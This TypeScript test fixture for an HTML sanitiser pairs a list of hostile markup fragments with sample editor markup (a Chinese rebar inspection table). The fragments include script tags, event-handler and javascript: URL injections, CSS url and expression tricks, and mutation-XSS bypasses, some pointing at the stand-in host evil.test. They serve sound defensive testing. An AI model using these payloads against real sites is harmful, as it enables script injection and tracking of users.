// Markup for the sanitiser: hostile fragments (the classic mutation-XSS ones among them) and the
// well-formed markup the server's editor writes.
export const hostile: [string, string][] = [
  ['script element', '<p>正文</p><script>window.__pwned = 1</script>'],
  ['image with error handler', '<img src=x onerror="window.__pwned=1">'],
  ['svg with load handler', '<svg onload="window.__pwned=1"><circle r="4"/></svg>'],
  ['iframe with javascript URL', '<iframe src="javascript:window.__pwned=1"></iframe>'],
  ['srcdoc iframe', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['object', '<object data="https://evil.test/x.swf"></object>'],
  ['embed', '<embed src="https://evil.test/x.swf">'],
  [
    'form with button',
    '<form action="https://evil.test/"><input name="pw"><button formaction="https://evil.test/">提交</button></form>',
  ],
  ['javascript link', '<a href="javascript:window.__pwned=1">点这里</a>'],
  ['background url', '<p style="background:url(https://evil.test/track.png)">x</p>'],
  ['escaped url', '<p style="color:red;background:u\\rl(https://evil.test/t.png)">x</p>'],
  ['expression', '<div style="width: expression(window.__pwned=1)">x</div>'],
  ['image-set', '<p style="background-image: image-set(\'https://evil.test/a.png\' 1x)">x</p>'],
  ['list-style-image', '<ul style="list-style-image: url(https://evil.test/a.png)"><li>x</li></ul>'],
  ['behaviour', '<p style="behavior: url(https://evil.test/x.htc)">x</p>'],
  ['custom property then var', '<p style="--a: url(https://evil.test/a.png); background: var(--a)">x</p>'],
  ['style element import', '<style>@import url(https://evil.test/x.css);</style><p>x</p>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.test/x.css"><p>x</p>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
  ['base href', '<base href="https://evil.test/"><p>x</p>'],
  [
    'table background',
    '<table background="javascript:window.__pwned=1"><tr><td background="https://evil.test/a.png">x</td></tr></table>',
  ],
  ['details toggle', '<details open ontoggle="window.__pwned=1"><summary>x</summary></details>'],
  ['video source error', '<video><source onerror="window.__pwned=1"></video>'],
  ['mXSS noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
  ['mXSS svg style', '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">'],
  ['mXSS math mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>'],
  ['mXSS nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>'],
  ['mXSS template', '<template><style></template><img src=x onerror=window.__pwned=1></style></template>'],
  ['clobbering ids', '<p id="cookie" name="location" class="van-popup">x</p>'],
  ['entity-split javascript', '<a href="jav&#x09;ascript:window.__pwned=1">x</a>'],
  ['custom element', '<x-widget onclick="window.__pwned=1">x</x-widget>'],
  ['Word paragraph with handler', '<w:p onmouseover="window.__pwned=1">x</w:p>'],
]

/**
 * The sanitiser's test compares what is left of this text with literal values, so the two change
 * together. It reads first matches: the first `p` must hold the centring style, the first `b` the
 * title, the first `th` the colspan of 2, and the `strong` must sit inside a `td`. The three
 * paragraphs are counted, and one of them needs the line break. The two spans are compared in
 * document order as exact style strings, so even the spacing after a colon or a semicolon matters,
 * and neither ends with a semicolon.
 */
export const serverMarkup =
  '<p style="text-align: center"><b>钢筋进场验收</b></p>' +
  '<p>第一行<br>第二行</p>' +
  '<table border="1" style="border-collapse: collapse; width: 100%"><tbody>' +
  '<tr><th colspan="2">规格</th></tr>' +
  '<tr><td rowspan="1"><strong>HRB400</strong></td><td><span style="color: #c00000; font-weight: bold">不合格</span></td></tr>' +
  '</tbody></table>' +
  '<p><font color="#ff0000">红字</font><span style="color: rgb(0, 112, 192); background-color: #ffff00">蓝字</span></p>'
